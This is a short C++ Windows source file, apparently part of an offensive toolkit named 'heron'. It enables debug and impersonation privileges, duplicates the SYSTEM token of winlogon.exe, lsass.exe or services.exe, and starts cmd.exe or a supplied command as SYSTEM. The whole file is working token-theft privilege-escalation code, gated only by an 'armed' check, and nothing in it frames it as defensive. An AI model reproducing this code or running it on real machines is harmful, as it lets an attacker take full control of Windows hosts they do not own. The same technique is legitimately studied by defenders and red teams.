// Enables SeDebugPrivilege, borrows the token of a SYSTEM process and starts
// a shell with it.
#include "heron.hpp"

namespace {

bool enable_privilege(const wchar_t* name) {
  heron::handle token;
  if (!OpenProcessToken(GetCurrentProcess(), TOKEN_ADJUST_PRIVILEGES | TOKEN_QUERY, token.out())) return false;
  TOKEN_PRIVILEGES tp{1};
  if (!LookupPrivilegeValueW(nullptr, name, &tp.Privileges[0].Luid)) return false;
  tp.Privileges[0].Attributes = SE_PRIVILEGE_ENABLED;
  return AdjustTokenPrivileges(token.get(), FALSE, &tp, sizeof(tp), nullptr, nullptr) &&
         GetLastError() == ERROR_SUCCESS;
}

}  // namespace

int wmain(int argc, wchar_t** argv) {
  if (!heron::armed()) return 0;
  if (!enable_privilege(SE_DEBUG_NAME)) return heron::fail(L"AdjustTokenPrivileges");
  enable_privilege(SE_IMPERSONATE_NAME);
  for (const wchar_t* donor : {L"winlogon.exe", L"lsass.exe", L"services.exe"}) {
    auto pid = heron::find_process(donor);
    if (!pid) continue;
    heron::handle process(OpenProcess(PROCESS_QUERY_LIMITED_INFORMATION, FALSE, *pid));
    heron::handle token, copy;
    if (!process || !OpenProcessToken(process.get(), TOKEN_DUPLICATE | TOKEN_QUERY, token.out())) continue;
    if (!DuplicateTokenEx(token.get(), TOKEN_ALL_ACCESS, nullptr, SecurityImpersonation, TokenPrimary, copy.out()))
      continue;
    STARTUPINFOW si{sizeof(si)};
    PROCESS_INFORMATION pi{};
    wchar_t command[] = L"C:\\Windows\\System32\\cmd.exe";
    if (CreateProcessWithTokenW(copy.get(), LOGON_WITH_PROFILE, nullptr, argc > 1 ? argv[1] : command, 0, nullptr,
                                nullptr, &si, &pi)) {
      CloseHandle(pi.hThread);
      CloseHandle(pi.hProcess);
      return 0;
    }
  }
  return 1;
}
